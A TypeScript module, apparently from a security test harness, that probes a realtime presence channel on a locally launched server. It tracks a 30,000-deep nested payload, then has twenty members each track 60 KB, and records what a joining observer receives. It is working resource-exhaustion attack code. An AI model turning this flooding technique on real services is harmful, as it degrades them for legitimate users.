import type { Attack } from "./attack";
import { size, tally } from "./format";
import { nestedArray, studentPresence } from "./payloads";
import { PhoenixSocket, replyText, ROOM } from "./phoenix-socket";
import type { ServerProcess } from "./server-process";

/** Twenty more members, each tracking 60 KB, so that every newcomer is sent all of it; their outcomes. */
function wideMembers(server: ServerProcess, sockets: PhoenixSocket[]): Promise<string[]> {
  return Promise.all(
    Array.from({ length: 20 }, async (_, i) => {
      const socket = await PhoenixSocket.open(server).catch(() => null);
      if (!socket) return "socket refused";
      sockets.push(socket);
      const join = await socket.join(ROOM, `attacker-${i + 1}`, server.anonKey);
      if (join.status !== "ok") return `join ${replyText(join)}`;
      return replyText(await socket.track(ROOM, JSON.stringify({ online_at: new Date().toISOString(), filler: "x".repeat(60_000) })));
    }),
  );
}

/** An ordinary visitor arrives: what does it get, and can it still track itself? */
async function observe(server: ServerProcess, sockets: PhoenixSocket[]) {
  const observer = await PhoenixSocket.open(server);
  sockets.push(observer);
  const join = replyText(await observer.join(ROOM, "observer", server.anonKey));
  const state = await observer.nextState();
  const track = replyText(await observer.track(ROOM, studentPresence("OBSERVER1")));
  if (state === null) return { join, seen: null, stateBytes: null, track, text: `observer join ${join}, no presence state` };
  const metas = JSON.parse(state).payload as Record<string, { metas: unknown[] }>;
  const seen = Object.values(metas).reduce((n, p) => n + p.metas.length, 0);
  const stateBytes = Buffer.byteLength(state);
  return { join, seen, stateBytes, track, text: `observer join ${join}, sees ${seen} in ${size(stateBytes)}, own track ${track}` };
}

/** Presence payloads of 60 KB, one nested deep and twenty wide, and what a visitor joining next receives. */
export const presencePayloads: Attack = {
  id: "3",
  name: "presence: nested 60 KB track, then 20 × 60 KB",
  async run(server) {
    const sockets: PhoenixSocket[] = [];
    try {
      const attacker = await PhoenixSocket.open(server);
      sockets.push(attacker);
      const joined = await attacker.join(ROOM, "attacker-0", server.anonKey);
      const nested = await attacker.track(ROOM, `{"online_at":"${new Date().toISOString()}","n":${nestedArray(30_000)}}`);
      const wide = await wideMembers(server, sockets);
      const observed = await observe(server, sockets);
      return {
        outcome: `attacker join ${replyText(joined)}, nested track ${replyText(nested)}; 20 tracks: ${tally(wide)}; ${observed.text}`,
        facts: {
          nestedTrack: replyText(nested),
          wideTracks: tally(wide),
          observerJoin: observed.join,
          presencesSeen: observed.seen,
          stateBytes: observed.stateBytes,
          observerTrack: observed.track,
        },
      };
    } finally {
      for (const socket of sockets) socket.close();
    }
  },
};
